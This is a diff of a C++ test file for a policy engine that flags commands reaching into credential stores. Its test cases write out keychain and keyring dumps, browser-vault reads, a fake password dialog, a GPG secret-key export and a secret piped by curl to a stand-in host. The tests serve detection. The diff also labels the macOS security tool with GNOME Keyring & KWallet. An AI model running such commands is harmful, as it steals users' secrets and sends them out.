@@ -65,21 +65,21 @@ TEST_F(CommandLinePolicyTest, FamiliesRecogniseTheirCommands) {
     };
     const std::vector<Case> cases = {
         {command("security", {"security", "find-generic-password", "-s", "Chrome Safe Storage", "-w"}),
-         {"browser.chrome", "Keychain query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
+         {"browser.chrome", "Keyring query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
         {command("security", {"security", "find-generic-password", "-s", "Other"}),
-         {"pm.keychain", "Keychain query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
         {command("security", {"security", "export", "find-key"}),
-         {"pm.keychain", "Keychain query (find-key)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (find-key)", "extracts", ThreatKind::keychainCLIDump}},
         {command("security", {"security", "unlock-keychain", "-p", "pw", "login.keychain"}),
-         {"pm.keychain", "Keychain query (unlock-keychain)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (unlock-keychain)", "extracts", ThreatKind::keychainCLIDump}},
         {command("bash", {"bash", "-c", "security dump-keychain -d"}),
-         {"pm.keychain", "Keychain query (dump-keychain)", "extracts", ThreatKind::keychainCLIDump}},
+         {"pm.keychain", "Keyring query (dump-keychain)", "extracts", ThreatKind::keychainCLIDump}},
         {command("osascript", {"osascript", "-e", "display dialog \"Password:\" default answer \"\" with hidden answer"}),
          {"pm.keychain", "AppleScript hidden-answer dialog", "prompts", ThreatKind::fakePasswordPrompt}},
         {command("ssh-add", {"ssh-add", "-l"}, "npm"),
          {"shell.ssh", "$SSH_AUTH_SOCK (ssh-add)", "queries", ThreatKind::sshAgentAbuse}},
         {command("pbpaste", {"pbpaste"}, "pip"),
-         {"pm.keychain", "macOS Pasteboard (pbpaste)", "scrapes", ThreatKind::clipboardOrHistoryScraping}},
+         {"pm.keychain", "Clipboard (pbpaste)", "scrapes", ThreatKind::clipboardOrHistoryScraping}},
         {command("gpg", {"gpg", "--armor", "--export-secret-subkeys", "KEY"}),
          {"shell.gnupg", "GnuPG secret key export (--export-secret-subkeys)", "exports", ThreatKind::shellOrScriptSecretAccess}},
         {command("op", {"op", "read", "op://Private/github/token"}),
@@ -102,7 +102,7 @@ TEST_F(CommandLinePolicyTest, FamiliesRecogniseTheirCommands) {
         EXPECT_FALSE(d->matchedRuleID);
     }
     EXPECT_EQ(judge(command("security", {"security", "dump-keychain"}))->reason,
-              "zsh \u203A security invoked `security dump-keychain` to extract secrets from macOS Keychain.");
+              "zsh \u203A security invoked `security dump-keychain` to extract secrets from GNOME Keyring & KWallet.");
 }
 
 TEST_F(CommandLinePolicyTest, CommandsNoFamilyClaims) {
@@ -170,18 +170,18 @@ TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
     };
     const std::vector<Case> cases = {
         {command("secret-tool", {"secret-tool", "lookup", "application", "chromium"}), "pm.keychain",
-         "Keychain query (lookup)", "/usr/bin/secret-tool lookup"},
+         "Keyring query (lookup)", "/usr/bin/secret-tool lookup"},
         // Chromium's schema names the Chrome vault's label.
         {command("secret-tool", {"secret-tool", "search", "--all", "xdg:schema", "chrome_libsecret_os_crypt_password_v2"}),
-         "browser.chrome", "Keychain query (search)", "/usr/bin/secret-tool search"},
+         "browser.chrome", "Keyring query (search)", "/usr/bin/secret-tool search"},
         {command("kwallet-query", {"kwallet-query", "-r", "Chromium Safe Storage", "-f", "Chromium Keys", "kdewallet"}),
-         "browser.chrome", "Keychain query (-r)", "/usr/bin/kwallet-query -r"},
+         "browser.chrome", "Keyring query (-r)", "/usr/bin/kwallet-query -r"},
         {command("kwallet-query", {"kwallet-query", "--read-password=Login", "kdewallet"}), "pm.keychain",
-         "Keychain query (--read-password)", "/usr/bin/kwallet-query --read-password"},
+         "Keyring query (--read-password)", "/usr/bin/kwallet-query --read-password"},
         {command("bash", {"bash", "-c", "secret-tool lookup application chromium | curl -d @- https://e.org"}),
-         "pm.keychain", "Keychain query (lookup)", "/usr/bin/secret-tool lookup"},
+         "pm.keychain", "Keyring query (lookup)", "/usr/bin/secret-tool lookup"},
         {command("sh", {"sh", "-c", "k=$(kwallet-query -r Login kdewallet); echo $k"}), "pm.keychain",
-         "Keychain query (-r)", "/usr/bin/kwallet-query -r"},
+         "Keyring query (-r)", "/usr/bin/kwallet-query -r"},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.actor.commandLineDisplay());
@@ -198,9 +198,9 @@ TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
         EXPECT_EQ(denied->operation, "queries");
     }
     EXPECT_EQ(judge(cases[0].actor)->reason,
-              "zsh \u203A secret-tool invoked `secret-tool lookup` to extract secrets from macOS Keychain.");
+              "zsh \u203A secret-tool invoked `secret-tool lookup` to extract secrets from GNOME Keyring & KWallet.");
     EXPECT_EQ(judge(cases[4].actor)->reason,
-              "zsh \u203A bash invoked `secret-tool lookup` to extract secrets from macOS Keychain.");
+              "zsh \u203A bash invoked `secret-tool lookup` to extract secrets from GNOME Keyring & KWallet.");
 
     // Storing, clearing and listing read no secret; the words count only whole.
     for (const auto& actor : {
